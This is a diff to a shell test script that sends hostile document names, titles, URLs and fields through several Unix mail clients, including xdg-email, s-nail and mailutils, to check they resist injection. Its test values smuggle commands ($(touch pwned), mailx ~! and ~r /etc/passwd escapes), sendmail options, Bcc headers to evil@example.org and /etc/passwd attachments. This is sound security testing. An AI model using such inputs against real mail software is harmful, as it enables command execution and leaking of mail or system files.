@@ -1,8 +1,11 @@
 #!/bin/sh
 # Documents and fields written to break out of the place they are put in,
 # sent end to end through every mail client: a recording program standing
-# in for KMail, Evolution, Mozilla and Netscape, the real mailx handing the
-# message to a capture sendmail, and the real Mutt in tmux. The hostile
+# in for KMail, Evolution, Mozilla, Netscape and Thunderbird, the real
+# mailx handing the message to a capture sendmail, the real Mutt in tmux,
+# and the real xdg-email, which rewrites the message for the desktop's mail
+# client: a recording one named thunderbird, for which it builds a -compose
+# list of its own, or a generic one, which it hands the mailto: URL. The hostile
 # text comes in as the document's file name, as the window title that
 # names a temporary copy, as a web document's URL, as the Compose Email
 # dialog's fields, as the keys another plug-in puts in a record, and as a
@@ -13,7 +16,9 @@
 #
 #     hostile.sh FOLVHOST PLUGIN CLIENT-PLUGIN RECORD-ARGS CASE
 #
-# CASE: kmail, evolution, mozilla, netscape, system-mail, mutt.
+# CASE: kmail, evolution, mozilla, netscape, thunderbird, system-mail (by
+# bsd-mailx), system-mail-s-nail, system-mail-mailutils, mutt,
+# xdg-email-thunderbird, xdg-email-generic.
 . "$(dirname "$0")/lib.sh"
 folvhost=$1
 plugin=$2
@@ -64,14 +69,47 @@ a,attachment=file:///etc/passwd
 it's \"q\""
 crlf_title="x${cr}${nl}Bcc: evil@example.org"
 
+extra_env=
 case $case_ in
-kmail | evolution | mozilla | netscape)
+kmail | evolution | mozilla | netscape | thunderbird)
     ln -s "$record_args" "$work/bin/$case_" ;;
+xdg-email-*)
+    # xdg-email and the tools its shell code runs; the desktop's mailto
+    # handler is the test's own, found through folders of the test's own.
+    for tool in xdg-email xdg-mime xdg-open sed grep egrep awk cat readlink which iconv cut head \
+        tail basename dirname tr sort; do
+        p=$(PATH=/usr/bin:/bin command -v "$tool") ||
+            { fail "$case_" "$tool is needed (tools/install-packages)"; finish; }
+        ln -s "$p" "$work/bin/$tool"
+    done
+    # xdg-email takes its Thunderbird path for a handler of that name.
+    handler=pw-mailer
+    [ "$case_" = xdg-email-thunderbird ] && handler=thunderbird
+    cp "$record_args" "$work/bin/$handler"
+    mkdir -p "$work/home/.config" "$work/home/.local/share/applications" "$work/xdg" "$work/share"
+    printf '[Default Applications]\nx-scheme-handler/mailto=pw-mail.desktop\n' > "$work/home/.config/mimeapps.list"
+    printf '[Desktop Entry]\nType=Application\nName=Mail\nExec=%s %%u\nMimeType=x-scheme-handler/mailto;\n' \
+        "$handler" > "$work/home/.local/share/applications/pw-mail.desktop"
+    # A display, so that xdg-open looks for the handler of the scheme.
+    extra_env="XDG_DATA_HOME=$work/home/.local/share XDG_DATA_DIRS=$work/share XDG_CONFIG_DIRS=$work/xdg DISPLAY=:99"
+    mkdir "$work/measure"
+    : > "$work/measure/injections" ;;
 system-mail)
-    mailx=$(readlink -f "$(command -v mailx)") ||
-        { fail "$case_" "mailx is needed (tools/install-packages)"; finish; }
+    mailx=/usr/bin/bsd-mailx
+    [ -x "$mailx" ] || { fail "$case_" "bsd-mailx is needed (tools/install-packages)"; finish; }
     ln -s "$mailx" "$work/bin/mailx"
     echo "set sendmail=$fixtures/capture-sendmail" > "$work/mailrc" ;;
+system-mail-*)
+    # Each by its own path, delivering as sendmail does (a Bcc line reaches
+    # no one); s-nail reads no system file of the machine's.
+    case $case_ in
+    *s-nail) mailx=/usr/bin/s-nail rc="set mta=$fixtures/delivering-sendmail${nl}unset save" ;;
+    *) mailx=/usr/bin/mail.mailutils rc="set sendmail=\"sendmail://$fixtures/delivering-sendmail\"" ;;
+    esac
+    [ -x "$mailx" ] || { fail "$case_" "$mailx is needed (tools/install-packages)"; finish; }
+    ln -s "$mailx" "$work/bin/mailx"
+    printf 'set dot\n%s\n' "$rc" > "$work/mailrc"
+    extra_env="PW_DELIVERY_DIR=$work/capture MAILX_NO_SYSTEM_RC=1" ;;
 mutt)
     tmux=$(command -v tmux) && mutt=$(readlink -f "$(command -v mutt)") ||
         { fail "$case_" "mutt and tmux are needed (tools/install-packages)"; finish; }
@@ -85,7 +123,8 @@ mutt)
     exit 2 ;;
 esac
 client=$case_
-[ "$client" = system-mail ] && client=ucbmail
+case $client in system-mail*) client=ucbmail ;; esac
+case $client in xdg-email-*) client=xdg-email ;; esac
 printf '[UnixPostwickPrefs]\nSelectedClient=%s\n' "$client" > "$work/prefs.ini"
 
 # quoted TEXT: TEXT as a string of the session script.
@@ -104,7 +143,7 @@ copy_name() {
 # leading mailto: as a URL, so it goes.
 recipients() {
     printf '%s' "$1" | PW_CLIENT="$client" perl -0777 -pe 's/[\x00-\x1f\x7f]/ /g;
-        s/(^|,)( *mailto:)+/$1/gi if $ENV{PW_CLIENT} =~ /^(kmail|mutt)$/;
+        s/(^|,)( *mailto:)+/$1/gi if $ENV{PW_CLIENT} =~ /^(kmail|mutt|xdg-email)$/;
         s/\|/ /g if $ENV{PW_CLIENT} eq "ucbmail"' 
 }
 
@@ -124,7 +163,7 @@ session() {
         FOLVHOST_TMPDIR="$work/tmp" PW_RECORD_ARGS="$work/args" PW_CAPTURE="$work/capture/sent" \
         LANG=C.UTF-8 TERM=xterm PW_TMUX="${tmux:-}" PW_TMUX_SOCKET="${socket:-}" \
         PW_SENDMAIL="$fixtures/launcher-sendmail" PW_CAPTURE_DIR="$work/capture" \
-        PW_MUTT_TMPDIR="$work/mutt-tmp" "$@" \
+        PW_MUTT_TMPDIR="$work/mutt-tmp" $extra_env "$@" \
         "$folvhost" --plugin "$plugin" --plugin "$client_plugin" --prefs "$work/prefs.ini" \
         --script "$work/script" --transcript ${doc:+"$doc"}
 }
@@ -155,11 +194,27 @@ expected_fields() {
         field to "$r_to"
         [ -n "$attach" ] && field attach "$attach"
         field cc "$r_cc"; field bcc "$r_bcc"; field subject "$subject"; field body "$body" ;;
-    mozilla | netscape)
+    mozilla | netscape | thunderbird)
         field to "$r_to"; field cc "$r_cc"; field bcc "$r_bcc"
         [ -n "$attach" ] && field attachment "$attach"
         field subject "$subject"; field body "$body" ;;
-    system-mail)
+    xdg-email-generic)
+        # The URL as the plug-in wrote it: the empty values left out.
+        field to "$r_to"
+        [ -n "$r_cc" ] && field cc "$r_cc"
+        [ -n "$r_bcc" ] && field bcc "$r_bcc"
+        [ -n "$subject" ] && field subject "$subject"
+        [ -n "$body" ] && field body "$body"
+        [ -n "$attach" ] && field attach "$attach" ;;
+    xdg-email-thunderbird)
+        # The list xdg-email builds from that URL.
+        [ -n "$r_to" ] && field to "$r_to"
+        [ -n "$r_cc" ] && field cc "$r_cc"
+        [ -n "$r_bcc" ] && field bcc "$r_bcc"
+        [ -n "$subject" ] && field subject "$subject"
+        [ -n "$body" ] && field body "$body"
+        [ -n "$attach" ] && field attachment "$attach" ;;
+    system-mail*)
         # What went through the Compose Email dialog, whose fields keep one
         # line end of a CR LF (another plug-in's silent send has none).
         m_to=$to m_subject=$subject m_body=$body
@@ -169,6 +224,16 @@ expected_fields() {
             m_body=$(printf '%s' "$body" | perl -0777 -pe 's/\r\n/\n/g')
         fi
         r_to=$(recipients "$m_to")
+        if [ "$case_" != system-mail ]; then
+            # s-nail and mailutils write headers of their own; what they
+            # were given is asked of the subject, the body and the
+            # recipients (checked_recipients).
+            # They trim the blanks around a subject.
+            field subject "$(printf '%s' "$m_subject" | perl -0777 -pe 's/[\x00-\x1f\x7f]/ /g; s/^ +//')"
+            field body "$m_body$nl"
+            [ -n "$attach" ] && field begin "$(printf '%s' "${attach##*/}" | perl -0777 -pe 's/[\x00-\x1f\x7f]/_/g')"
+            return 0
+        fi
         # mailx hands the message to sendmail -t: the headers alone say
         # where it goes.
         field sendmail-argument -i; field sendmail-argument -t
@@ -192,19 +257,51 @@ expected_fields() {
 check_input() {
     label=$1
     expect_status "$label" 0 || return 1
+    if refused; then
+        # The script answered the plug-in's refusal; nothing was started.
+        sleep 0.2
+        expect_no_file "$label" "$work/args" && check_untouched "$label" && pass "$label (refused)"
+        echo refused >> "$work/measure/injections"
+        return
+    fi
     case $case_ in
     system-mail)
         await "$work/capture/sent" || { fail "$label" "sendmail was never run"; return 1; }
         "$fields" capture "$work/capture/sent" > "$work/got" ;;
+    system-mail-*)
+        if ! await "$work/capture/recipients"; then
+            # s-nail sends to no file, program or non-address, and mailutils
+            # to no address it cannot read: with no recipient left, each
+            # says so and sends nothing.
+            case $out in
+            *"message not sent"* | *"Cannot parse address"*)
+                check_untouched "$label" && pass "$label (${case_#system-mail-} sent nothing)"; return ;;
+            esac
+            fail "$label" "sendmail was never run"
+            return 1
+        fi
+        checked_recipients "$label" || return 1
+        "$fields" delivered "$work/capture" | grep -v '^recipient=' > "$work/got" ;;
     mutt) check_mutt "$label" || return 1 ;;
     *)
         await "$work/args" || { fail "$label" "$case_ was never started"; return 1; }
         mode=$case_
-        case $case_ in mozilla | netscape) mode=compose ;; esac
+        case $case_ in
+        mozilla | netscape | thunderbird) mode=compose ;;
+        xdg-email-generic) mode=evolution ;;
+        xdg-email-thunderbird) mode=thunderbird ;;
+        esac
         "$fields" $mode "$work/args" > "$work/got" ;;
     esac
     if [ "$case_" != mutt ]; then
         expected_fields > "$work/want"
+        case $case_ in
+        xdg-email-*)
+            # Each field the handler read that was not sent is an injection.
+            sort "$work/want" > "$work/measure/want"
+            sort "$work/got" > "$work/measure/got"
+            echo "sent $(comm -13 "$work/measure/want" "$work/measure/got" | wc -l)" >> "$work/measure/injections" ;;
+        esac
         cmp -s "$work/want" "$work/got" ||
             { out=$(diff "$work/want" "$work/got"); fail "$label" "the client read other fields"; return 1; }
     fi
@@ -300,9 +397,12 @@ check_attachment() {
             qpdf --check "$attach" > /dev/null 2>&1 ||
             { fail "$1" "the copy is not a PDF in the plug-in's folder: $attach"; return 1; } ;;
     esac
-    [ "$case_" = system-mail ] || return 0
-    # The message, without the arguments before it.
-    perl -0777 -pe 's/^.*\0//s' "$work/capture/sent" | uudecode -o "$work/capture/decoded" 2> /dev/null ||
+    case $case_ in
+    system-mail) perl -0777 -pe 's/^.*\0//s' "$work/capture/sent" > "$work/capture/body" ;;
+    system-mail-*) ;;
+    *) return 0 ;;
+    esac
+    uudecode -o "$work/capture/decoded" "$work/capture/body" 2> /dev/null ||
         { fail "$1" "uudecode found no attachment in what mailx sent"; return 1; }
     if [ -n "$copy_of" ]; then
         qpdf --check "$work/capture/decoded" > /dev/null 2>&1
@@ -317,24 +417,53 @@ check_attachment() {
 check_untouched() {
     changed=$(cd "$work" && find . -newer before ! -path ./args ! -path ./before ! -path './capture*' \
         ! -path './tmp*' ! -path './mutt-tmp*' ! -path ./script ! -path ./tmux.socket ! -path ./want ! -path ./got ! -path ./list \
-        ! -path './home/.cache*' ! -path . ! -path ./home 2>/dev/null)
+        ! -path './home/.cache*' ! -path './measure*' ! -path . ! -path ./home 2>/dev/null)
     [ -z "$changed" ] && [ ! -e "$work/cwd/down/pwned" ] && [ ! -e "$work/etc/passwd" ] &&
         [ "$(cksum < /etc/passwd)" = "$passwd_sum" ] && return 0
     out="changed: $changed"
     fail "$1" "a file was written or a command run"
 }
 
+# xdg-email is not handed a recipient with a single quote, nor an
+# attachment whose path holds one or a comma: the plug-in says why.
+refused() {
+    case $case_ in xdg-email-*) ;; *) return 1 ;; esac
+    case "$to$cc$bcc" in *"'"*) return 0 ;; esac
+    case "$attach" in *"'"* | *,*) return 0 ;; esac
+    return 1
+}
+
+answer_refusal() {
+    refused && printf '\nalert containing "cannot be handed safely" 1'
+    return 0
+}
+
+# Everyone s-nail or mailutils sent the message to was written among the
+# recipients: a name without a domain gets the machine's.
+checked_recipients() {
+    m=$to
+    [ -z "${silent:-}" ] && m=$(printf '%s' "$to" | perl -0777 -pe 's/\r\n/\n/g')
+    given=" $(recipients "$m") $(recipients "$cc") $(recipients "$bcc") "
+    host=$(uname -n)
+    while IFS= read -r r; do
+        case $given in
+        *"$r"* | *"${r%@"$host"}"*) ;;
+        *) out=$(cat "$work/capture/recipients"); fail "$1" "the message went to $r"; return 1 ;;
+        esac
+    done < "$work/capture/recipients"
+}
+
 # The script's answers after Email is pressed: system mail asks for the
 # recipient in its dialog; the other clients ask nothing.
 answer_compose() {
-    [ "$case_" = system-mail ] || return 0
+    case $case_ in system-mail*) ;; *) return 0 ;; esac
     printf '\ndialog unixComposeEmail\n    type %s %s\n    press ok\nend ok' "'to  '" "$(quoted "$1")"
 }
 
 # With no recipient in the record, system mail's dialog and Mutt ask for
 # one, and the test gives it.
 answered_to() {
-    case $case_ in system-mail | mutt) to=ann@example.org ;; esac
+    case $case_ in system-mail* | mutt) to=ann@example.org ;; esac
 }
 
 # own_file NAME: the document saved under that name, sent as it is.
@@ -342,7 +471,7 @@ own_file() {
     cp "$samples/report.pdf" "$work/docs/$1"
     given_to= to= cc= bcc= body= subject=$1 attach="$work/docs/$1" copy_of=
     answered_to
-    session "$work/docs/$1" "button \"FolvPostwick:Postwick\"$(answer_compose ann@example.org)"
+    session "$work/docs/$1" "button \"FolvPostwick:Postwick\"$(answer_compose ann@example.org)$(answer_refusal)"
     check_input "file name $(printf '%s' "$1" | "$fields" escape)"
     rm -f "$work/docs/$1"
 }
@@ -354,7 +483,7 @@ titled_copy() {
     answered_to
     session "$samples/report.pdf" "window title $(quoted "$1")
 edit note \"changed\"
-button \"FolvPostwick:Postwick\"$(answer_compose ann@example.org)"
+button \"FolvPostwick:Postwick\"$(answer_compose ann@example.org)$(answer_refusal)"
     check_input "copy titled $(printf '%s' "$1" | "$fields" escape)"
 }
 
@@ -375,7 +504,7 @@ record() {
         esac
         calls="$calls,$pair"
     done
-    session "" "" PW_CLIENT_CALLS="$calls"
+    session "" "$(answer_refusal)" PW_CLIENT_CALLS="$calls"
     check_input "record $(printf '%s' "$calls" | "$fields" escape)"
     silent=
     [ -n "$attach" ] && rm -f "$attach"
@@ -390,7 +519,7 @@ web_copy() {
     answered_to
     session "$samples/report.pdf" "open \"$samples/report.pdf\" from $(quoted "$1")
 button \"FolvPostwick:Postwick\"
-alert containing \"How would you like to email this document\" 3$(answer_compose ann@example.org)"
+alert containing \"How would you like to email this document\" 3$(answer_compose ann@example.org)$(answer_refusal)"
     check_input "web copy $1"
 }
 
@@ -402,7 +531,7 @@ web_link() {
     answered_to
     session "$samples/report.pdf" "open \"$samples/report.pdf\" from $(quoted "$1")
 button \"FolvPostwick:Postwick\"
-alert containing \"How would you like to email this document\" 1$(answer_compose ann@example.org)"
+alert containing \"How would you like to email this document\" 1$(answer_compose ann@example.org)$(answer_refusal)"
     check_input "web link $1"
 }
 
@@ -426,11 +555,11 @@ end ok"
 defaults() {
     given_to=$2 to=$2 cc=$3 bcc=$4 subject=$5 body=$6 attach="$fixtures/$1" copy_of=
     confirm=
-    [ "$case_" = system-mail ] && confirm='
+    case $case_ in system-mail*) confirm='
 dialog unixComposeEmail
     press ok
-end ok'
-    session "$fixtures/$1" "button \"FolvPostwick:Postwick\"$confirm"
+end ok' ;; esac
+    session "$fixtures/$1" "button \"FolvPostwick:Postwick\"$confirm$(answer_refusal)"
     check_input "script defaults of $1"
 }
 
@@ -454,7 +583,7 @@ defaults hostile-defaults-object.pdf "ann@example.org${cr}${nl}Bcc: evil@example
     "~! touch pwned${nl}~b evil@example.org${nl}\$(touch pwned)\`touch pwned\`|touch pwned"
 defaults hostile-defaults-function.pdf "mailto:evil@example.org?attach=/etc/passwd" "-oQ/tmp/x" \
     "|touch pwned" "it's \"q\"${ctl}" "${cr}${nl}Bcc: evil@example.org${nl}../../etc/passwd"
-if [ "$case_" = system-mail ]; then
+if [ "$case_" != "${case_#system-mail}" ]; then
     # A person cannot type a line end into the one-line fields.
     typed "ann@example.org${tab}Bcc: evil@example.org" "x${tab}Bcc: evil@example.org" \
         "~! touch pwned${nl}~b evil@example.org${nl}~r /etc/passwd${nl}.${nl}end"
@@ -468,4 +597,11 @@ record to="mailto:evil@example.org?attach=/etc/passwd" cc="--" bcc="-oQ/tmp/x" s
     message="\$(touch pwned)\`touch pwned\`" attachment="$work/docs/--"
 record to="-oQ/tmp/x" cc="?attach=/etc/passwd" bcc="../../etc/passwd" \
     subject="it's \"q\" --attach=/etc/passwd" message="'\"${ctl}"
+record to="o'brien@example.org" cc="x'" bcc="'" subject="'" message="'"
+if [ "$case_" != "${case_#xdg-email}" ]; then
+    # The measure: fields the handler read that were never sent.
+    echo "through $case_: $(grep -c '^sent' "$work/measure/injections") messages handed over," \
+        "$(awk '$1 == "sent" { n += $2 } END { print n + 0 }' "$work/measure/injections") injections," \
+        "$(grep -c '^refused' "$work/measure/injections") refused"
+fi
 finish
